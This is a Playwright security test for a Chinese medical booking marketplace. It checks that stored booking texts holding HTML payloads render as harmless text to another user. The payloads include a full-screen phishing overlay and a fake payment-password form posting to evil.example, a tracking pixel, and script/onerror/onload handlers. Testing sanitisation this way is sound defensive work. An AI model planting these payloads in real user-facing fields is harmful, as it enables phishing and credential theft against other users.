// Booking texts that try to take over the market, stored by one user and read by another: each reads as
// harmless text, whether the backend's sanitiser kept it (sent through the API) or only the app's
// stands in the way (written straight into the database, as data from before the sanitiser).
import { expect, test, type Page } from '@playwright/test'
import { backendDb, DEMO_PATIENT, DEMO_WORKER, login, markGuideSeen, signIn } from './helpers.ts'

const OUTSIDE = 'https://evil.example'

/**
 * Each pair is a label for the failure messages and the markup itself. The position becomes part
 * of the text that finds the card, and the overlay link must stay at 0, because the tap check
 * picks the card tagged -0.
 */
const PAYLOADS: [string, string][] = [
  [
    'an overlay link',
    `<a href="${OUTSIDE}/phish" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.4)">立即抢单</a>`,
  ],
  [
    'a form',
    `<form action="${OUTSIDE}/steal"><input type="password" placeholder="请输入支付密码"><button>确认支付</button></form>`,
  ],
  ['an outside picture', `<img src="${OUTSIDE}/pixel.gif" width="300" height="300">`],
  ['a style', '<span style="display:block;position:fixed;inset:0;background:#000;z-index:9999">遮罩</span>'],
  [
    'a script',
    '<script>window.__owned="script"</script><img src="x" onerror="window.__owned=\'img\'"><svg onload="window.__owned=\'svg\'"></svg>',
  ],
]

/**
 * The lengths of these names, 15 and 26, tag the bookings, so two ways of equal length would share
 * their cards. The tap check takes the second entry, the one written past the sanitiser.
 */
const WAYS = ['through the API', 'straight into the database'] as const

async function placeOrders(page: Page, marker: string) {
  const patient = await login(page.request, DEMO_PATIENT)
  const headers = { authorization: `Bearer ${String(patient.token)}` }
  const numbers: string[] = []
  for (const way of WAYS) {
    for (const [i, [, payload]] of PAYLOADS.entries()) {
      // The index and the way's length keep the numbers apart even within one millisecond.
      const number = `2026${Date.now()}${i}${way.length}`
      // The plain prefix, such as 载荷1700000000000-26-0, is what finds the card later, whatever
      // becomes of the markup behind it.
      const text = `${marker}-${way.length}-${i} ${payload}`
      const res = await page.request.post('/booking/create', {
        headers,
        data: {
          uid: patient.uid,
          stime: '2030-1-1',
          subject: '心内科',
          hospital: '北京协和医院',
          doctype: 1,
          name: '测试患者',
          sex: '0',
          phone: '13800000001',
          idnum: '110101199001011234',
          reward: '99',
          btype: 0,
          booking_number: number,
          note: text,
          enote: text,
          desc: text,
          edesc: text,
        },
      })
      expect((await res.json()).code).toBe(0)
      numbers.push(number)
      const db = backendDb()
      try {
        db.prepare('update bookings set pay_status = 1 where booking_number = ?').run(number)
        // The API has already stored the row, so this puts the raw markup over whatever the
        // sanitiser made of these three columns.
        if (way === 'straight into the database')
          db.prepare('update bookings set note = ?, enote = ?, edesc = ? where booking_number = ?').run(
            text,
            text,
            text,
            number,
          )
      } finally {
        db.close()
      }
    }
  }
  return numbers
}

test('stored texts that try to take over the market read as harmless text to another user', async ({
  page,
}) => {
  test.setTimeout(90_000)
  const marker = `载荷${Date.now()}`
  await placeOrders(page, marker)

  const outside: string[] = []
  // Set before the page opens, so that requests from the first render are recorded and stopped
  // too.
  await page.route(`${OUTSIDE}/**`, (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  // Once a listener exists, Playwright no longer closes dialogs by itself, and an open one would
  // block the page.
  page.on('dialog', (dialog) => void dialog.dismiss())
  await markGuideSeen(page)
  await signIn(page, DEMO_WORKER)
  await page.goto('/#/market')

  for (const way of WAYS) {
    for (const [i, [name]] of PAYLOADS.entries()) {
      const card = page.locator('article').filter({ hasText: `${marker}-${way.length}-${i}` })
      // The card must be seen first: the zero counts below would also hold for a card that is not
      // there.
      await expect(card, `${name}, ${way}`).toBeVisible()
      await expect(card.locator('a, form, input, script, style, svg, iframe'), `${name}, ${way}`).toHaveCount(
        0,
      )
      // Catches inline styles on tags the list above does not name, such as the span of the style
      // payload.
      await expect(card.locator('[style]'), `${name}, ${way}`).toHaveCount(0)
    }
  }
  await page.screenshot({ path: '/tmp/hard_shots/stored-texts-market.png' })

  // Nothing covers the market: the real "立即抢单" of the overlay card is what a tap reaches, and it
  // opens our own order detail.
  const overlayCard = page.locator('article').filter({ hasText: `${marker}-${WAYS[1].length}-0` })
  const button = overlayCard.getByRole('button', { name: '立即抢单' })
  const box = (await button.boundingBox())!
  // Both calls measure from the viewport's corner, so a box at 200, 300 of 80 by 30 is probed at
  // 240, 315. A point outside any button gives an empty string.
  const hit = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.textContent?.trim() ?? '',
    [box.x + box.width / 2, box.y + box.height / 2],
  )
  expect(hit).toBe('立即抢单')
  await button.click()
  await expect(page.getByText('订单详情')).toBeVisible()
  const sheet = page.locator('.detail-body').filter({ visible: true })
  // The same text went into several fields of the booking, so the sheet may show it more than
  // once.
  await expect(sheet.getByText(`${marker}-${WAYS[1].length}-0`).first()).toBeVisible()
  // The sheet's own link ("《抢单须知》") aside: nothing the texts brought.
  await expect(sheet.locator('.rich-text').first()).toBeVisible()
  await expect(sheet.locator('.rich-text').locator('a, form, input, img, svg, [style]')).toHaveCount(0)
  await page.screenshot({ path: '/tmp/hard_shots/stored-texts-detail.png' })
  await expect(page).toHaveURL(/#\/market/)

  expect(await page.getByPlaceholder('请输入支付密码').count()).toBe(0)
  expect(await page.locator(`img[src^="${OUTSIDE}"]`).count()).toBe(0)
  // The script, onerror and onload payloads would each set this; undefined means none of them ran.
  expect(await page.evaluate(() => (window as { __owned?: string }).__owned)).toBeUndefined()
  expect(outside).toEqual([])
})
